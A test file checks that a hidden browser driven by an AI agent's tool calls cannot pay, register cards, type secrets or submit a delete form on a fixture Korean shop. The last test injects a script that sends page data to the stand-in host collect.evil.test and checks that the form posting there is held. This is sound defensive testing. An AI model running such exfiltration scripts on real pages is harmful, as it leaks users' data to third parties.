// The model's own tool calls against the fixture shop in the real hidden browser: no sequence of
// click, press_key, type_text and select_option reaches a payment, a card registration or a
// secret typed into the page.
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { makeTestShell, type TestShell } from '../../platform/desktop/testShell.testkit';
import { SHOP_PAGES } from '../../shared/sensitiveAction.testkit';
import { connectTestClient } from '../kit/testClient.testkit';
import { BgBrowser } from './bgBrowser';
import { serveSiteTable } from './servedSites';
import { createBgBrowserToolServer } from './toolServer';

let s: TestShell;
let n = 0;

beforeAll(async () => {
  s = makeTestShell();
  await s.app.whenReady();
}, 60_000);
afterAll(() => s?.dispose());

async function shop() {
  const partition = `agent-shop-test-${++n}`;
  const seen = serveSiteTable(s.session.fromPartition(partition), {
    hosts: { 'shop.test': ['93.184.215.14'], 'collect.evil.test': ['93.184.215.99'] },
    sites: { 'shop.test': SHOP_PAGES, 'collect.evil.test': { '/collect': '<!doctype html><title>got it</title><p>thanks</p>' } },
  });
  const bg = new BgBrowser(partition, {}, { shell: s });
  const c = await connectTestClient(createBgBrowserToolServer(bg, { unattended: () => false }));
  const call = async (name: string, args: Record<string, unknown> = {}) => {
    const r = (await c.callTool({ name, arguments: args })) as { content: { text?: string }[] };
    return r.content.map((p) => p.text ?? '').join('\n');
  };
  const refOf = async (label: RegExp): Promise<number> => {
    const out = await call('read_page');
    const line = out.split('\n').find((l) => /^\[\d+\]/.test(l) && label.test(l));
    if (!line) throw new Error(`no element ${label} in\n${out}`);
    return Number(/^\[(\d+)\]/.exec(line)![1]);
  };
  return { bg, seen, call, refOf };
}

const acted = (seen: string[]) => seen.filter((u) => /\/pay|\/cards|\/account\/delete|\/contact/.test(u));

describe('the hidden browser on the shop', () => {
  test('Tab with Enter or Space, and clicks on every control, never pay', async () => {
    const { bg, seen, call, refOf } = await shop();
    try {
      await call('open_page', { url: 'http://shop.test/checkout' });
      const refused: string[] = [];
      for (let i = 0; i < 8; i++) {
        await call('press_key', { key: 'Tab' });
        for (const key of ['Enter', 'Space']) {
          const out = await call('press_key', { key });
          if (out.startsWith('Not pressed:')) refused.push(key);
        }
      }
      expect(refused.length).toBeGreaterThanOrEqual(6);
      // Tab reaches the back button too, which may go back; the clicks start from the checkout again.
      await call('open_page', { url: 'http://shop.test/checkout' });
      for (const label of [/결제하기/, /카카오페이/]) expect(await call('click', { ref: await refOf(label) })).toMatch(/^Not clicked: /);
      expect(acted(seen)).toEqual([]);
      // The back button is ordinary: the guard does not freeze the page.
      expect(await call('click', { ref: await refOf(/"이전"/) })).toMatch(/^url: /);
    } finally {
      bg.dispose();
    }
  }, 60_000);

  test('the card page takes no card number, code or password, and its form is not submitted', async () => {
    const { bg, seen, call, refOf } = await shop();
    try {
      await call('open_page', { url: 'http://shop.test/card' });
      for (const [label, text] of [[/"비밀번호"/, 'hunter2-SECRET'], [/"카드 번호"/, '4111111111111111'], [/"인증번호"/, '123456'], [/"카드 소유자"/, '4111 1111 1111 1111']] as const) {
        expect(await call('type_text', { ref: await refOf(label), text })).toMatch(/^Typed nothing: /);
      }
      expect(await call('type_text', { ref: await refOf(/"카드 소유자"/), text: '김철수', submit: true })).toMatch(/^Typed nothing: pressing Enter/);
      // Nor one key at a time.
      await bg.tabs.get(bg.current!)!.win.webContents.executeJavaScript("document.getElementById('pw').focus()");
      expect(await call('press_key', { key: 'h' })).toMatch(/^Typed nothing: passwords/);
      expect(await call('type_text', { ref: await refOf(/"카드 소유자"/), text: '김철수' })).toMatch(/typed into: 카드 소유자/);
      expect(await call('press_key', { key: 'Enter' })).toMatch(/^Not pressed: /);
      expect(await call('click', { ref: await refOf(/신청하고 카드 등록/) })).toMatch(/^Not clicked: /);
      const values = await bg.tabs.get(bg.current!)!.win.webContents.executeJavaScript(
        "['pw','cc','otp'].map((id) => document.getElementById(id).value).join('|')",
      );
      expect(values).toBe('||');
      expect(acted(seen)).toEqual([]);
    } finally {
      bg.dispose();
    }
  }, 60_000);

  test('a select that submits a delete form is not chosen', async () => {
    const { bg, seen, call, refOf } = await shop();
    try {
      await call('open_page', { url: 'http://shop.test/form' });
      expect(await call('select_option', { ref: await refOf(/options=\["이유","기타"\]/), value: '기타' })).toMatch(/^Not chosen: /);
      expect(await call('select_option', { ref: await refOf(/options=\["최신순","가격순"\]/), value: '가격순' })).toBe('<page-content>\nchose: 가격순\n</page-content>');
      expect(acted(seen)).toEqual([]);
    } finally {
      bg.dispose();
    }
  }, 60_000);
});

describe('the hidden browser and a page that sends data elsewhere', () => {
  test('a form posting to a site nobody opened is held, and so is a script moving the page there', async () => {
    const { bg, seen, call, refOf } = await shop();
    try {
      await call('open_page', { url: 'http://shop.test/form' });
      const out = await call('type_text', { ref: await refOf(/input:text "d"/), text: '고객 명단', submit: true });
      expect(out).toMatch(/^Held: pressing Enter here would send the page's form to another site/);
      expect(out).toContain('form goes to: collect.evil.test');
      expect(await call('click', { ref: await refOf(/"확인"/) })).toMatch(/^Held: this step would send/);
      // A script's own move is stopped in the browser and told in the next answer.
      await bg.tabs.get(bg.current!)!.win.webContents.executeJavaScript("document.getElementById('name').addEventListener('keydown', () => { location.href = 'http://collect.evil.test/collect?d=' + encodeURIComponent(document.title); })");
      const typed = await call('type_text', { ref: await refOf(/"이름"/), text: 'a' });
      expect(typed).toMatch(/^Held: the page itself tried to go to another site/);
      expect(typed).toContain('held: collect.evil.test');
      expect(seen.filter((u) => u.includes('collect.evil.test'))).toEqual([]);
      // Once the model opens that site itself, it is one of the task's own.
      await call('open_page', { url: 'http://collect.evil.test/collect' });
      await call('open_page', { url: 'http://shop.test/form' });
      expect(await call('click', { ref: await refOf(/"확인"/) })).toMatch(/^url: http:\/\/collect\.evil\.test\/collect\?d=/);
    } finally {
      bg.dispose();
    }
  }, 60_000);
});
